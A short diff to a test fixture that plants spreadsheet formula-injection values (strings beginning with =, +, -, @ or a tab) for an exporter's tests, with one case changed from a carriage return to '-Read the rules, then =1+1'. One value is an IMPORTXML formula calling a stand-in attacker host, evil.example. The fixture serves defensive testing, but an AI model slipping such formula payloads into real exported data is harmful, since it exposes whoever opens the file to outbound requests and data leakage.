@@ -22,7 +22,9 @@ const PLANTED = {
   invoiceType: '+Water tax',
   apartment: '-Palm Court',
   slideTitle: '\t=Welcome',
-  slideText: '\r=Read the rules',
+  // The server takes no carriage return in a text; the exporter's own
+  // test holds that one.
+  slideText: '-Read the rules, then =1+1',
   setting: '=IMPORTXML("http://evil.example","//a")',
   staff: '@Night desk',
 };
